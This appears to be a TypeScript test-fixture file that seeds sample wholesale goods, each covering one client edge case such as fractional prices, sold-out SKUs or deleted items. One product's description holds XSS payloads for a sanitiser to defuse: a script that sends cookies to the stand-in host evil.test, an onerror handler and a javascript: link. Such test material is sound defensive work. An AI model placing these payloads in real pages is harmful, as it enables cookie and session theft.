/**
 * Named goods on 襄阳 with fixed ids, each carrying one case the client must
 * handle: prices with three decimals, a SKU with stock 3 and one sold out,
 * markup a sanitiser has to defuse, goods taken off sale or deleted, goods
 * without attributes. Tests and the README refer to them by id.
 */
import { description } from './description';
import { dim } from './goods-templates';
import type { GoodsSeed } from './goods-writer';

export const SUBJECT = {
  /** 口味 SKUs at 0.333 yuan a piece. */
  thirdOfAYuan: 10001,
  /** 颜色 SKUs: 酒红 has stock 3, 藏青 stock 0. One of the 20 "围巾". */
  lowStock: 10002,
  /** Description with a script, an onerror handler and a javascript: link. */
  hostileMarkup: 10003,
  /** Taken off sale by the shop. */
  offSale: 10004,
  /** Deleted by the shop. */
  deleted: 10005,
  /** No attributes; list price equal to selling price. */
  plain: 10006,
  /** Two dimensions (颜色 × 尺码), so several SKU groups. */
  twoDims: 10007,
} as const;

const base = {
  s_id: 1,
  isFree: false,
  isBrand: false,
  isPanic: false,
  views: 900,
  recommend: 60,
  pictures: 3,
  status: 1 as const,
};

const HOSTILE = [
  '<h3>汉水人家原味瓜子 2.5kg 整箱批发</h3>',
  '<p>颗粒饱满，现炒现发，超市、小卖部、茶楼常备货。</p>',
  '<script>document.location="http://evil.test/steal?c="+document.cookie</script>',
  '<p><img src="{origin}/pic/desc/10003/1.svg" alt="产品细节" onerror="alert(\'xss\')" width="750" height="480"></p>',
  '<p><a href="javascript:alert(document.cookie)">点击领取批发优惠券</a></p>',
  '<p onclick="alert(1)">温馨提示：整箱批发更优惠。</p>',
].join('\n');

export function seedSubjects(write: (g: GoodsSeed) => void): void {
  const candy = '楚味源什锦水果糖 独立包装 散装单粒';
  write({
    ...base,
    pd_saleid: SUBJECT.thirdOfAYuan,
    c_id: 101,
    category: 1652,
    title: candy,
    listPrice: 0.5,
    integral: 0,
    sales: 5200,
    created: '2024-03-12T09:00:00',
    description: description(SUBJECT.thirdOfAYuan, candy, '糖果巧克力'),
    attrs: [
      ['品牌', '楚味源'],
      ['产地', '湖北襄阳'],
      ['保质期', '12个月'],
    ],
    dims: [dim('口味', '草莓味', '橙子味', '薄荷味')],
    skus: [
      { values: [0], price: 0.333, cost: 0.25, stock: 5000 },
      { values: [1], price: 0.333, cost: 0.25, stock: 4200 },
      { values: [2], price: 0.35, cost: 0.26, stock: 3000 },
    ],
  });

  const scarf = '暖阳加厚针织围巾 冬季男女款 批发';
  write({
    ...base,
    pd_saleid: SUBJECT.lowStock,
    c_id: 103,
    category: 1233,
    title: scarf,
    listPrice: 39,
    integral: 2,
    sales: 830,
    created: '2024-03-11T15:30:00',
    description: description(SUBJECT.lowStock, scarf, '服饰配件'),
    attrs: [
      ['品牌', '暖阳'],
      ['材质', '腈纶'],
    ],
    dims: [dim('颜色', '酒红', '藏青', '驼色', '浅灰')],
    skus: [
      { values: [0], price: 18.5, cost: 14, stock: 3 },
      { values: [1], price: 18.5, cost: 14, stock: 0 },
      { values: [2], price: 16.5, cost: 12.5, stock: 120 },
      { values: [3], price: 16.5, cost: 12.5, stock: 56 },
    ],
  });

  write({
    ...base,
    pd_saleid: SUBJECT.hostileMarkup,
    c_id: 101,
    category: 1651,
    title: '汉水人家原味瓜子 2.5kg 整箱批发',
    integral: 3,
    isFree: true,
    sales: 2400,
    created: '2024-03-10T10:00:00',
    description: HOSTILE,
    attrs: [
      ['品牌', '汉水人家'],
      ['净含量', '2.5kg'],
    ],
    dims: [dim('规格', '2.5kg整箱', '500g×5袋*1.08')],
    skus: [
      { values: [0], price: 42, cost: 35, stock: 200 },
      { values: [1], price: 45.5, cost: 37, stock: 150 },
    ],
  });

  const gone = (pd_saleid: number, status: -1 | 0, title: string): GoodsSeed => ({
    ...base,
    status,
    pd_saleid,
    c_id: 101,
    category: 1651,
    title,
    listPrice: 36,
    integral: 1,
    sales: 320,
    created: '2024-02-01T10:00:00',
    description: description(pd_saleid, title, '休闲零食'),
    attrs: [['品牌', '田园记']],
    dims: [dim('规格', '100g×10袋')],
    skus: [{ values: [0], price: 29.9, cost: 24, stock: 40 }],
  });
  write(gone(SUBJECT.offSale, 0, '田园记香辣牛肉干 100g×10袋 整箱批发'));
  write(gone(SUBJECT.deleted, -1, '田园记五香牛肉粒 100g×10袋 整箱批发'));

  const soap = '洁美柠檬洗洁精 1.5kg×8瓶 整箱';
  write({
    ...base,
    pd_saleid: SUBJECT.plain,
    c_id: 102,
    category: 7501,
    title: soap,
    integral: 1,
    sales: 1500,
    created: '2024-03-09T08:00:00',
    description: description(SUBJECT.plain, soap, '清洁用品'),
    attrs: [],
    dims: [dim('规格', '1.5kg×8瓶')],
    skus: [{ values: [0], price: 56, cost: 47, stock: 300 }],
  });

  const tee = '逸衫纯棉圆领T恤 男款短袖 打底衫批发';
  const colours = ['白色', '黑色', '灰色'];
  const sizes = ['M', 'L', 'XL', 'XXL'];
  write({
    ...base,
    pd_saleid: SUBJECT.twoDims,
    c_id: 103,
    category: 1231,
    title: tee,
    listPrice: 29,
    integral: 1,
    sales: 4100,
    isBrand: true,
    created: '2024-03-08T12:00:00',
    description: description(SUBJECT.twoDims, tee, '男装'),
    attrs: [
      ['品牌', '逸衫'],
      ['面料', '纯棉'],
      ['适用季节', '夏季'],
    ],
    dims: [dim('颜色', ...colours), dim('尺码', ...sizes)],
    skus: colours.flatMap((_, c) =>
      sizes.map((_, s) => ({
        values: [c, s],
        price: s === 3 ? 16.5 : 15.5,
        cost: 12,
        stock: c === 1 && s === 3 ? 0 : 80 + 10 * s,
      })),
    ),
  });
}
